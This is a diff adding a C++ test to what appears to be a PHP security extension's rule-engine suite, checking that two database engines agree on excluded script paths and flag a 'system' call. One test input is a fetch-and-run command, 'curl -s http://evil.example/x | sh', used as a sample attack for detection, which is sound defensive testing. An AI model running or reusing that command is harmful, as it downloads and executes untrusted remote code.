@@ -728,6 +728,56 @@ TEST(PatternDbDifferential, ExampleCallsPlayedAsTheExtensionPlaysThem) {
     }
 }
 
+// The scripts never checked, asked with each engine loaded alone, as a host
+// loads one: the example's exclude list answers alike (by the end of a name
+// or of its directory), and a call from such a script gets no verdict from
+// either engine.
+TEST(PatternDbDifferential, ExcludedScriptsAreTheSameWithEitherEngineLoadedAlone) {
+    harness_run h;
+    std::map<std::string, std::string> lists;
+    std::string yaml;
+    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
+        const std::string name = e.path().filename().string();
+        (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
+    }
+    ASSERT_TRUE(h.build(yaml, lists, true));
+    const std::vector<std::pair<std::string, int>> names = {
+        {"/var/www/wp-admin/includes/class-wp-upgrader.php", 1}, {"/srv/app/vendor/composer/autoload_real.php", 1},
+        {"/var/www/wp-content/uploads/index.php", 1},           {"/var/www/shared/monitoring/health.php/x.php", 1},
+        {"/var/www/wp-content/uploads/a.php", 0},               {"/var/www/site/index.php", 0},
+        {"class-wp-upgrader.php", 0},                           {"/x/wp-includes/class-phpmailer.php.bak", 0},
+    };
+    const char *excluded = "/var/www/wp-admin/includes/class-wp-upgrader.php";
+    auto answers = [&](int version) {
+        EXPECT_EQ(vorq_make_global_copy(nullptr), 0);
+        EXPECT_EQ(vorq_get_database_version(), version);
+        std::vector<int> out;
+        for (const auto &[name, expected] : names) out.push_back(vorq_script_excluded(name.c_str()));
+        vorq_queue_buffer_init(1);
+        vorq_free_func_params_new();
+        vorq_add_func_param_new("curl -s http://evil.example/x | sh", 34);
+        for (const char *script : {excluded, "/var/www/site/index.php"}) {
+            vorq_call c{"system", nullptr, nullptr, script, 0, -1, 0, 0, 0};
+            vorq_check_result r;
+            vorq_check_call(&c, &r);
+            EXPECT_EQ(c.excluded, script == excluded ? 1 : 0) << version;
+            EXPECT_EQ(r.has_result ? r.rule_id : 0, script == excluded ? 0 : 80101) << version << " " << script;
+        }
+        vorq_free_global_copy();
+        return out;
+    };
+    fs::copy_file(h.pkg.file(".rules"), h.inst.path(".rules"));
+    const std::vector<int> storage = answers(0);
+    fs::remove(h.inst.path(".rules"));
+    fs::copy_file(h.pkg.file(".rules.v2"), h.inst.path(".rules.v2"));
+    vorq_pd_set_v2_database_paths("", "");
+    const std::vector<int> database = answers(1);
+    for (size_t i = 0; i < names.size(); ++i) {
+        EXPECT_EQ(storage[i], names[i].second) << names[i].first;
+        EXPECT_EQ(database[i], storage[i]) << names[i].first;
+    }
+}
+
 // The same comparison over random expressions and package sizes, with a new
 // seed each run (printed on failure), for PD_DIFF_FUZZ_SECONDS.
 TEST(PatternDbDifferential, RandomPackagesForABoundedTime) {
